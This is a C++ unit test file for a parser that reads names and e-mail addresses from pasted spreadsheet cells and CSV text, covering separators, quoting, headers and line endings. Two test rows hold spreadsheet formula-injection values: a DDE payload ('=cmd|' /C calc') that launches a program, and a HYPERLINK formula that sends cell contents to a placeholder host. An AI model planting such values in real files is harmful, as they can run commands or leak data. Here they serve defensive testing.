// People from pasted cells and CSV lines, without a window.
#include "user_list/people_text.h"

#include <gtest/gtest.h>

#include "support/named_case.h"

namespace {

// One row: the text, the people parse_people must give for it, and where the text came from.
struct ParseCase : test_support::NamedCase {
    std::string text;
    common::UserList people;
    // The source defaults to file. Only rows that pass pasted get the looser rule under which a
    // line without a tab is split by its own separator.
    user_list::TextSource source = user_list::TextSource::file;
};

class ParsePeople : public testing::TestWithParam<ParseCase> {};

// The header rows show that the first non-blank line is dropped when its cells are the name and
// e-mail words. Those words may be in Korean or English, in any case and quoted or not. That line
// also sets which columns hold the name and the e-mail, even among other columns or with the
// e-mail first. The same words on a later line, or beside other words, make a person. A line
// shorter than the header gives an empty e-mail, and a line that lacks the name column gives no
// one.
TEST_P(ParsePeople, GivesOnePersonALine) {
    // Whole UserList values are compared, so the order and count of people are checked too. Blank
    // lines, lines of separators only and empty quoted cells give no person, and columns after the
    // second are dropped. CRLF, a lone CR and LF all end a line. Ordinary, no-break and
    // ideographic spaces around a field are trimmed.
    EXPECT_EQ(user_list::parse_people(GetParam().text, GetParam().source), GetParam().people);
}

// Most rows expect this pair, which shows that separators, spacing, quotes, line ends and headers
// all lead to the same two people.
const common::UserList kim_and_lee{{"Kim", "kim@example.com"}, {"Lee", "lee@example.com"}};
// Rows that end with this value take the paste rules instead of the file rules.
constexpr auto pasted = user_list::TextSource::paste;

// A tab in the first line makes tab the separator even when commas are present. Otherwise, a first
// line with only a comma or only a semicolon sets that separator for the whole text, and a first
// line with both takes the one the later lines use. Quotes hide separators, and a doubled quote
// inside quotes stands for one quote. A quoted cell may run over several lines, and each CRLF or
// LF in it becomes one space, so two LFs give two spaces. One apostrophe before a formula's start
// is dropped; any other apostrophe stays.
INSTANTIATE_TEST_SUITE_P(
    Texts, ParsePeople,
    testing::Values(
        ParseCase{"tabs",
                  "홍길동\thong@example.com\n김영희\tyh.kim@example.co.kr",
                  {{"홍길동", "hong@example.com"}, {"김영희", "yh.kim@example.co.kr"}}},
        ParseCase{"commas", "Kim,kim@example.com\nLee,lee@example.com", kim_and_lee},
        ParseCase{"semicolons", "Kim;kim@example.com\nLee;lee@example.com", kim_and_lee},
        ParseCase{"spaces_around_fields", "  Kim  ,  kim@example.com  \n  Lee ,  lee@example.com ",
                  kim_and_lee},
        ParseCase{"spaces_around_tabbed_fields", "  Kim \t kim@example.com  \n  Lee \t lee@example.com ",
                  kim_and_lee},
        ParseCase{"quoted_fields", "\"Kim\",\"kim@example.com\"\n \"Lee\" , \"lee@example.com\" ",
                  kim_and_lee},
        ParseCase{"separator_inside_quotes",
                  "\"Kim, Minsu\";kim@example.com\n\"Lee; Y\";lee@example.com",
                  {{"Kim, Minsu", "kim@example.com"}, {"Lee; Y", "lee@example.com"}}},
        ParseCase{"doubled_quote_inside_quotes",
                  "\"The \"\"Boss\"\"\",boss@example.com",
                  {{"The \"Boss\"", "boss@example.com"}}},
        ParseCase{"tab_wins_over_comma", "Kim, Minsu\tkim@example.com", {{"Kim, Minsu", "kim@example.com"}}},
        // One separator for the whole text, from its first line: a semicolon in a comma file is text.
        ParseCase{"first_line_decides_the_separator",
                  "Kim,kim@example.com;x\nLee;lee@example.com,x",
                  {{"Kim", "kim@example.com;x"}, {"Lee;lee@example.com", "x"}}},
        // A first line with both: the one the other lines use, whichever comes first in it.
        ParseCase{
            "comma_in_a_name_of_a_semicolon_file",
            "Kim, Minsu;kim@example.com\nLee;lee@example.com\nPark;park@example.com",
            {{"Kim, Minsu", "kim@example.com"}, {"Lee", "lee@example.com"}, {"Park", "park@example.com"}}},
        ParseCase{"semicolon_in_a_name_of_a_comma_file",
                  "Kim;Minsu,kim@example.com\nLee,lee@example.com",
                  {{"Kim;Minsu", "kim@example.com"}, {"Lee", "lee@example.com"}}},
        // Rows gathered from a spreadsheet and a mail: a line without the paste's tab is split by
        // the separator it has; a file keeps its one separator.
        ParseCase{"pasted_line_without_the_tab",
                  "홍길동\thong@example.com\n이영희, "
                  "lee@example.org\n박철수;park@example.com\n김\t\"k,m\"@example.com",
                  {{"홍길동", "hong@example.com"},
                   {"이영희", "lee@example.org"},
                   {"박철수", "park@example.com"},
                   {"김", "k,m@example.com"}},
                  pasted},
        ParseCase{"file_line_without_the_tab",
                  "홍길동\thong@example.com\n이영희, lee@example.org",
                  {{"홍길동", "hong@example.com"}, {"이영희, lee@example.org", ""}}},
        ParseCase{"pasted_after_a_name_alone",
                  "홍길동\n이영희,lee@example.org",
                  {{"홍길동", ""}, {"이영희", "lee@example.org"}},
                  pasted},
        ParseCase{"pasted_comma_text_keeps_its_semicolons",
                  "Kim,kim@example.com\n\"Lee; Y\",lee@example.com\nPark;park@example.com",
                  {{"Kim", "kim@example.com"}, {"Lee; Y", "lee@example.com"}, {"Park", "park@example.com"}},
                  pasted},
        ParseCase{"formula_with_a_semicolon_in_a_comma_file",
                  "이름,이메일\n=HYPERLINK(\"http://a.example/?\"&B2;\"x\"),b1@example.com",
                  {{"=HYPERLINK(\"http://a.example/?\"&B2;\"x\")", "b1@example.com"}}},
        // As Excel writes a cell with a line break: the break becomes a space, the line goes on.
        ParseCase{"quoted_field_across_lines",
                  "\"Kim\r\nMinsu\",kim@example.com\n\"Lee\n\nY\",lee@example.com",
                  {{"Kim Minsu", "kim@example.com"}, {"Lee  Y", "lee@example.com"}}},
        ParseCase{
            "receipts_formula_guard_dropped",
            "'=cmd|' /C calc'!A0,'-kim@example.com\n'@SUM(1),'+lee@example.com\n'Kim's,kim2@example.com",
            {{"=cmd|' /C calc'!A0", "-kim@example.com"},
             {"@SUM(1)", "+lee@example.com"},
             {"'Kim's", "kim2@example.com"}}},
        // A field typed with an apostrophe before the formula's start got one guard more.
        ParseCase{"one_guard_dropped_of_several_apostrophes",
                  "''=SUM(1),'''@lee@example.com",
                  {{"'=SUM(1)", "''@lee@example.com"}}},
        ParseCase{"korean_header", "이름\t이메일\nKim\tkim@example.com\nLee\tlee@example.com", kim_and_lee},
        ParseCase{"english_header_any_case", "Name,E-Mail\nKim,kim@example.com\nLee,lee@example.com",
                  kim_and_lee},
        ParseCase{"header_email_spelled_together", "NAME;EMAIL\nKim;kim@example.com\nLee;lee@example.com",
                  kim_and_lee},
        ParseCase{"quoted_header_after_blank_lines",
                  "\n\n\"이름\",\"e-mail\"\nKim,kim@example.com\nLee,lee@example.com", kim_and_lee},
        ParseCase{"header_words_later_are_a_person",
                  "Kim,kim@example.com\nname,email",
                  {{"Kim", "kim@example.com"}, {"name", "email"}}},
        ParseCase{"header_with_other_words_is_a_person", "이름,이메일 주소", {{"이름", "이메일 주소"}}},
        ParseCase{"header_only", "이름,이메일\n", {}},
        ParseCase{
            "header_names_its_columns_anywhere",
            "행,이름,이메일,프린터\r\n1,Kim,kim@example.com,10.0.0.1\r\n2,Lee,lee@example.com,10.0.0.1\r\n",
            kim_and_lee},
        ParseCase{"header_with_the_email_first", "E-mail;Name\nkim@example.com;Kim\nlee@example.com;Lee",
                  kim_and_lee},
        ParseCase{"line_short_of_the_headers_columns", "번호,이름,이메일\n1,Kim\n2", {{"Kim", ""}}},
        ParseCase{"blank_lines", "\n\nKim,kim@example.com\n   \n\n\t\nLee,lee@example.com\n\n", kim_and_lee},
        ParseCase{"separators_only", ",\n,,\n  ,\t\nKim,kim@example.com\n\"\",\"\"\nLee,lee@example.com",
                  kim_and_lee},
        ParseCase{"one_column", "Kim\nLee\n", {{"Kim", ""}, {"Lee", ""}}},
        ParseCase{"email_only", ",kim@example.com", {{"", "kim@example.com"}}},
        ParseCase{"pasted_cells_without_a_name",
                  "\n\tkim@example.com\nLee\tlee@example.com",
                  {{"", "kim@example.com"}, {"Lee", "lee@example.com"}}},
        ParseCase{"columns_after_the_second",
                  "Kim\tkim@example.com\t영업부\t010-1234-5678\nLee\tlee@example.com\tx\ty", kim_and_lee},
        ParseCase{"crlf", "Kim\tkim@example.com\r\nLee\tlee@example.com\r\n", kim_and_lee},
        ParseCase{"lone_cr", "Kim,kim@example.com\rLee,lee@example.com\r", kim_and_lee},
        ParseCase{"byte_order_mark_before_header",
                  "\xEF\xBB\xBFname,email\r\nKim,kim@example.com\r\nLee,lee@example.com", kim_and_lee},
        ParseCase{
            "unicode_spaces", "\u3000홍길동\u00A0\thong@example.com\u3000", {{"홍길동", "hong@example.com"}}},
        ParseCase{"empty", "", {}}),
    test_support::case_name);

// One row: a text, and whether spans_several_lines should call it more than one line.
struct LinesCase : test_support::NamedCase {
    std::string text;
    bool several;
};

class SpansSeveralLines : public testing::TestWithParam<LinesCase> {};

// Only a single break at the very end is ignored, with CRLF counting as one break. A second
// trailing break, a leading break, or a break of any kind between text makes the text several
// lines. An empty text is not several lines.
TEST_P(SpansSeveralLines, IgnoresOneTrailingLineBreak) {
    EXPECT_EQ(user_list::spans_several_lines(GetParam().text), GetParam().several);
}

INSTANTIATE_TEST_SUITE_P(Texts, SpansSeveralLines,
                         testing::Values(LinesCase{"empty", "", false}, LinesCase{"one_line", "Kim", false},
                                         LinesCase{"trailing_lf", "Kim\tkim@example.com\n", false},
                                         LinesCase{"trailing_crlf", "Kim\r\n", false},
                                         LinesCase{"trailing_cr", "Kim\r", false},
                                         LinesCase{"two_lines", "Kim\nLee", true},
                                         LinesCase{"crlf_between", "Kim\r\nLee\r\n", true},
                                         LinesCase{"two_trailing_breaks", "Kim\n\n", true},
                                         LinesCase{"leading_break", "\nKim", true},
                                         LinesCase{"cr_between", "Kim\rLee", true}),
                         test_support::case_name);

}  // namespace
